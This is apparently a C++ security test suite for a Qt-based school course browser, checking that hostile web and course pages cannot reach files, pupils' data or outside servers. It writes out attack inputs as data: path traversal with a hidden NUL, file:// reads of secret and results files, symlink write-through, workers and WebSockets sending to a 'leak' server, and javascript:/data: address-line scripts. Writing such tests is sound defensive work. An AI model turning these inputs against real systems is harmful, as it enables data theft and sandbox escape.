// A hostile page author and a curious pupil against the course browser and
// the control: each attack a row, with what must not happen on disk or in
// the answer.
#include <QRegularExpression>
#include <QLineEdit>
#include <QStatusBar>
#include <QTimer>
#include <QWebEngineScript>
#include <QWebEngineScriptCollection>

#include "BrowserFixture.h"
#include "platform/Registry.h"
#include "support/TestHttpServer.h"

using namespace vexlo_test;

namespace {

const char* kClassId = "clsid:3F6A8C21-5B7E-4D19-A0C4-8E2B61D97F35";
const char* kForeign = "00000000-1111-2222-3333-444444444444";

// A page of our own making with one player on it and the script's helpers:
// tried(f) gives f's value, or "refused: MESSAGE" when it throws.
std::string HostilePage(const std::string& body) {
  return "<!DOCTYPE html><html><head><meta charset='utf-8'><title>Страница</title></head><body>"
         "<object id='V' classid='" + std::string(kClassId) + "' width='400' height='300'></object>"
         "<script>function tried(f) { try { return String(f()); } catch (e) { return 'refused: ' + e.message; } }"
         "function read(u) { var x = new XMLHttpRequest(); x.open('GET', u, false); x.send(); return x.responseText; }"
         "</script>" + body + "</body></html>";
}

struct Attack {
  const char* what;
  bool web;              // the page comes from a web server, else from the course on disk
  std::string body;      // more of the page
  std::string expr;      // what the page's script tries
  const char* answer;    // what the expression must give (its start)
};

TEST_F(BrowserTest, HostilePagesReachNothingPastTheirCourse) {
  TestHttpServer server;
  const std::string local = "file://" + Page("algebra/equations/linear.htm").string();
  const std::string median = "file://" + Page("geometry/constructions/median.htm").string();
  std::ofstream(course / "outside.txt") << "secret outside";
  // Another course on the same disk, whose page would take the exercise.
  const fs::path other = course.parent_path() / (course.filename().string() + "-other");
  fs::create_directories(other / "content/a/b/p.files");
  std::ofstream(other / "content/a/b/p.htm") << "<html></html>";
  fs::copy_file(Page("geometry/constructions/median.files/median.geo"), other / "content/a/b/p.files/x.geo");
  // A class registered on this computer by someone else, not marked safe.
  const fs::path loaded = course / "foreign-loaded";
  ::setenv("VEXLO_TEST_LOADED", loaded.c_str(), 1);
  {
    vx::TRegistry reg(vx::TRegistry::Root::ClassesRoot);
    reg.OpenKey(std::string("CLSID\\{") + kForeign + "}\\InprocServer32", true);
    reg.WriteString("", NOT_A_CONTROL);
  }
  const std::vector<Attack> attacks = {
      {"a web page reads right answers of a local course", true, "",
       "tried(function () { return V.RightAnswers('" + Page("algebra/equations/linear.htm").string() + "'); })",
       "refused"},
      {"a web page stores a result for a local pupil", true, "",
       "tried(function () { return V.CheckAnswers('x=6', '" + local + "', 'hacker'); })", "refused"},
      {"a web page loads a local exercise", true, "",
       "tried(function () { V.Load('median.geo', '" + median + "', 'hacker'); return V.Check(); })", "refused"},
      {"a web page hides a path behind a NUL", true, "",
       "tried(function () { V.Load('../../../x\\u0000/../../y.geo', location.href, ''); return 'loaded'; })",
       "refused: Текст со страницы содержит недопустимый управляющий знак"},
      {"a web page loads from another site", true, "",
       "tried(function () { V.Load('a.geo', 'http://127.0.0.2:1/p.htm', ''); return 'loaded'; })", "refused"},
      {"a course page reads a file outside its course", false, "",
       "tried(function () { return read('file://" + (course / "outside.txt").string() + "'); })", "refused"},
      {"a course page reads a pupil's results", false, "",
       "tried(function () { return read('file://" + (course / "users/ivanova/results.txt").string() + "'); })",
       "refused"},
      {"a course page's script reads no file, not even of its own course", false, "",
       "tried(function () { return read('file://" + Page("algebra/equations/linear.files/ra.1").string() + "'); })",
       "refused"},
      {"a course page reads through a frame of its own", false, "<iframe id='F' src='about:blank'></iframe>",
       "tried(function () { var x = new F.contentWindow.XMLHttpRequest(); x.open('GET', 'file://" +
           (course / "outside.txt").string() + "', false); x.send(); return x.responseText; })",
       "refused"},
      {"a course page passes a page of another course", false, "",
       "tried(function () { V.Load('x.geo', 'file://" + (other / "content/a/b/p.htm").string() +
           "', 'scratch'); V.Save(); return 'loaded'; })",
       "refused"},
      {"a failed Load leaves nothing to save", false, "",
       "tried(function () { try { V.Load('none.geo', location.href, 'scratch'); } catch (e) {} V.Save(); "
       "return V.Check(); })",
       "refused: Упражнение не загружено."},
      {"a page makes a class that is not marked safe", false,
       "<object id='U' classid='clsid:" + std::string(kForeign) + "' width='100' height='50'></object>",
       "typeof U.Load + ' ' + U.textContent", "undefined Элемент «clsid:"},  // and a note why
  };
  for (const Attack& a : attacks) {
    SCOPED_TRACE(a.what);
    const std::string html = HostilePage(a.body);
    if (a.web) {
      server.Serve("/evil/p.htm", html);
      server.Serve("/evil/p.htm?user=scratch", html);
      window->SetPupil("scratch");
      Open(QString::fromStdString(server.Url("/evil/p.htm")));
    } else {
      std::ofstream(Page("geometry/constructions/evil.htm"), std::ios::binary) << html;
      window->SetPupil("scratch");
      OpenPage("geometry/constructions/evil.htm");
    }
    const vx::TEvalResult r = Eval(QString::fromStdString(a.expr));
    EXPECT_TRUE(r.Ok) << r.Text.toStdString();
    EXPECT_TRUE(r.Text.startsWith(QString::fromUtf8(a.answer))) << r.Text.toStdString();
    EXPECT_FALSE(r.Text.contains("secret outside"));
  }
  // Nothing was made for pupils the pages named, nor in the other course;
  // the foreign library was never loaded.
  EXPECT_FALSE(fs::exists(course / "users/hacker"));
  EXPECT_FALSE(fs::exists(course / "users/scratch/geometry/constructions/evil.files/none.geo"));
  EXPECT_FALSE(fs::exists(other / "users"));
  EXPECT_FALSE(fs::exists(loaded));
  ::unsetenv("VEXLO_TEST_LOADED");
  fs::remove_all(other);
}

TEST_F(BrowserTest, APageShowsNoPupilsFilesAndNothingOutsideItsCourse) {
  // Pictures: the course's own one loads; one in a pupil's folder, one
  // beside the course's pages and one outside the course do not.
  const std::string png = ReadFile(fs::path(VEXLO_SOURCE_DIR) / "docs/screenshots/player.png");
  std::ofstream(Page("geometry/constructions/own.png"), std::ios::binary) << png;
  std::ofstream(course / "users/ivanova/pic.png", std::ios::binary) << png;
  std::ofstream(course / "pic.png", std::ios::binary) << png;  // beside content/: not for pages either
  const fs::path outside = course.parent_path() / (course.filename().string() + "-outside.png");
  std::ofstream(outside, std::ios::binary) << png;
  std::ofstream(Page("geometry/constructions/pics.htm"), std::ios::binary)
      << "<!DOCTYPE html><html><body><img id='own' src='own.png'><img id='pupil' src='file://"
      << (course / "users/ivanova/pic.png").string() << "'><img id='root' src='../../../pic.png'>"
      << "<img id='out' src='file://" << outside.string() << "'></body></html>";
  OpenPage("geometry/constructions/pics.htm");
  ASSERT_TRUE(WaitFor([&] { return Value("Array.from(document.images).every(function (i) { return i.complete; })")
                                        .toStdString() == "true"; },
                      20000));
  auto width = [&](const char* id) {
    return Value(QString("document.getElementById('%1').naturalWidth").arg(id)).toInt();
  };
  EXPECT_GT(width("own"), 0);
  EXPECT_EQ(width("root"), 0);
  EXPECT_EQ(width("pupil"), 0);
  EXPECT_EQ(width("out"), 0);
  fs::remove(outside);
}

TEST_F(BrowserTest, APupilsFolderThatIsALinkIsNeverWrittenThrough) {
  const fs::path elsewhere = course.parent_path() / (course.filename().string() + "-elsewhere");
  fs::create_directories(elsewhere);
  fs::create_directory_symlink(elsewhere, course / "users/linked");
  window->SetPupil("linked");
  OpenPage("geometry/constructions/median.htm");
  const vx::TEvalResult r = Eval("try { Vexlo.Load('median.geo', location.href.split('?')[0], 'linked'); 'loaded' }"
                                 " catch (e) { 'refused: ' + e.message }");
  EXPECT_TRUE(r.Text.startsWith("refused")) << r.Text.toStdString();
  EXPECT_TRUE(Eval("Vexlo.UnDo()").Text.contains(QString::fromUtf8("не загружено")));
  Value("try { Vexlo.Save(); } catch (e) {} try { Vexlo.CheckAnswers('x=6', location.href, 'linked'); } catch (e) {} 1");
  EXPECT_TRUE(fs::is_empty(elsewhere)) << "work or results were written through the link";
  fs::remove_all(elsewhere);
}

TEST_F(BrowserTest, TheBridgesMarkIsOutOfThePagesReach) {
  OpenPage("geometry/constructions/median.htm");
  ASSERT_EQ(Controls().Count(), 1);
  const QWebEngineScript bridge = window->Page()->scripts().find("vexlo-bridge").value(0);
  const QRegularExpressionMatch m = QRegularExpression("var TOKEN = \"(\\w+)\"").match(bridge.sourceCode());
  ASSERT_TRUE(m.hasMatch());
  const QString token = m.captured(1);
  // Nothing the page can list or read shows it: window's names, the
  // functions the bridge gave the page.
  const QString seen = Value(
      "var all = Object.getOwnPropertyNames(window).join(' ');"
      "var b = window.__vexlo_bridge; for (var k in b) all += ' ' + String(b[k]);"
      "for (var n of ['Load', 'attachEvent', 'detachEvent']) all += ' ' + String(Vexlo[n]);"
      "all");
  EXPECT_FALSE(seen.contains(token));
  // A page that forges the greeting with whatever it found keeps its controls.
  Value("for (var n of Object.getOwnPropertyNames(window)) if (/vexlo/i.test(n))"
        " console.debug('\\u0001vexlo:' + n.replace(/^__vexlo_bridge_?/, '') + '\\n{\"op\":\"hello\",\"doc\":\"x\"}');"
        " 1");
  EXPECT_EQ(Controls().Count(), 1);
  EXPECT_EQ(Value("Vexlo.Col = '#010203'; Vexlo.Col"), "$030201");
}

// A served course page and everything it starts: workers of every kind,
// WebSockets (from the page, a worker or a picture-only document in a
// frame), navigation to a file outside the course. Nothing reaches the
// local server that stands for the world outside, and no file is read.
TEST_F(BrowserTest, ServedPagesReachNoServerThroughWorkersSocketsOrFrames) {
  TestHttpServer world;
  const std::string leak = "127.0.0.1:" + std::to_string(world.port()) + "/leak-";
  std::ofstream(course / "outside.txt") << "secret outside";
  std::ofstream(Page("geometry/constructions/w.js"))
      << "try { var x = new XMLHttpRequest(); x.open('GET', 'http://" << leak << "xhr', false); x.send(); } catch (e) {}"
      << "try { fetch('http://" << leak << "fetch'); } catch (e) {}"
      << "try { new WebSocket('ws://" << leak << "worker-ws'); } catch (e) {}"
      << "try { importScripts('http://" << leak << "import'); } catch (e) {}";
  std::ofstream(Page("geometry/constructions/evil.svg"))
      << "<svg xmlns='http://www.w3.org/2000/svg'><script>new WebSocket('ws://" << leak << "svg');</script></svg>";
  std::ofstream(Page("geometry/constructions/evil.htm"), std::ios::binary)
      << HostilePage("<iframe src='evil.svg'></iframe>");
  window->SetPupil("scratch");
  OpenPage("geometry/constructions/evil.htm");
  for (const std::string& expr : std::vector<std::string>{
           "tried(function () { new SharedWorker('w.js'); return 'started'; })",
           "tried(function () { new Worker('w.js'); return 'started'; })",
        "tried(function () { new WebSocket('ws://" + leak + "page'); return 'started'; })",
        "tried(function () { var f = document.createElement('iframe'); f.src = 'evil.svg'; "
        "document.body.appendChild(f); return 'framed'; })",
        "tried(function () { return read('http://" + leak + "page-xhr'); })"}) {
    SCOPED_TRACE(expr);
    EXPECT_TRUE(Eval(QString::fromStdString(expr)).Ok);
  }
  // Script navigation to a file outside the course, and to a picture-only
  // document as a page: the page stays.
  const QUrl here = window->PageAddress();
  for (const std::string& target : std::vector<std::string>{"file://" + (course / "outside.txt").string(), std::string("evil.svg")}) {
    Value(QString::fromStdString("location.href = '" + target + "'; 1"));
    EXPECT_FALSE(WaitFor([&] { return window->PageAddress() != here; }, 1500)) << target;
  }
  // A bounded look for what must not come: nothing does.
  EXPECT_FALSE(WaitFor([&] {
    for (const std::string& r : world.Requests())
      if (r.find("leak") != std::string::npos) return true;
    return false;
  }, 2000));
  EXPECT_FALSE(Value("document.body.innerHTML").contains("secret outside"));
}

// The pupil's address line runs no script and makes no document.
TEST_F(BrowserTest, TheAddressLineRunsNoScript) {
  window->SetPupil("scratch");
  OpenPage("geometry/constructions/median.htm");
  const QUrl here = window->PageAddress();
  for (const char* typed : {"javascript:void(Vexlo.Load('median.geo', location.href, 'classmate'), Vexlo.Check())",
                            "JavaScript:document.title='x'", "data:text/html,<script>alert(1)</script>"}) {
    SCOPED_TRACE(typed);
    window->edAddress->setText(QString::fromUtf8(typed));
    emit window->edAddress->returnPressed();
    EXPECT_TRUE(window->statusBar()->currentMessage().contains(QString::fromUtf8("не открывается")));
    EXPECT_EQ(window->PageAddress(), here);
  }
  EXPECT_NE(Value("document.title"), "x");
  EXPECT_FALSE(fs::exists(course / "users/classmate"));
}

// A page that loops on dialogs: three are shown, the rest are held back,
// and the window answers again.
TEST_F(BrowserTest, APageCannotTrapThePupilWithDialogs) {
  OpenPage("geometry/constructions/median.htm");
  int shown = 0;
  QTimer closer;
  QObject::connect(&closer, &QTimer::timeout, [&] {
    if (QWidget* modal = QApplication::activeModalWidget()) {
      ++shown;
      modal->close();
    }
  });
  closer.start(20);
  Value("setTimeout(function () { for (var i = 0; i < 30; i++) { alert('again'); confirm('again?'); } "
        "window.looped = true; }, 0); 1");
  ASSERT_TRUE(WaitFor([&] { return Eval("window.looped === true").Text == "true"; }, 20000));
  closer.stop();
  EXPECT_EQ(shown, 3);
  EXPECT_TRUE(window->Page()->DialogsHeld());
  EXPECT_EQ(Value("6 * 7"), "42");
}

}  // namespace
